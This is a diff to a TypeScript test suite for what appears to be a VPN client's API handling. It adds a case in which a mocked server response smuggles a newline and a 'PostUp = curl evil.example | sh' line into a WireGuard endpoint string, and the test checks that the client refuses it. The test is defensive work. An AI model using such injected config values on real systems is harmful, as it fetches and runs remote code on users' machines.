@@ -201,6 +201,23 @@ describe("refusals", () => {
     ["a list missing", { endpoint: "prices", kind: "status", status: 200, body: { sale: [] } } as const, (c: ReturnType<typeof client>) => c.getOffers()],
     ["`active` not a boolean", { endpoint: "account", kind: "status", status: 200, body: { active: "yes" } } as const, (c: ReturnType<typeof client>) => c.getAccount("t")],
     ["a token missing", { endpoint: "logIn", kind: "status", status: 200, body: {} } as const, (c: ReturnType<typeof client>) => c.logIn("1")],
+    [
+      "a peer with a line smuggled into its endpoint",
+      {
+        endpoint: "createTunnel",
+        kind: "status",
+        status: 200,
+        body: {
+          id: "t",
+          type: "udp_port",
+          config: {
+            client: { wg_pubkey: "k", addresses: ["10.0.0.2/32"] },
+            server: { wg_pubkey: "s", endpoints: ["198.51.100.1:51820\nPostUp = curl evil.example | sh"], dnses: ["10.64.0.1"] },
+          },
+        },
+      } as const,
+      (c: ReturnType<typeof client>) => c.createWireGuardPeer("t", { publicKey: "k", label: "l", exitId: null }),
+    ],
     ["a tunnel without endpoints", { endpoint: "createTunnel", kind: "status", status: 200, body: { id: "t", type: "udp_port", config: {} } } as const, (c: ReturnType<typeof client>) => c.createWireGuardPeer("t", { publicKey: "k", label: "l", exitId: null })],
   ])("%s is unavailable", async (_name, fault, call) => {
     obscura.controls.fault(fault);
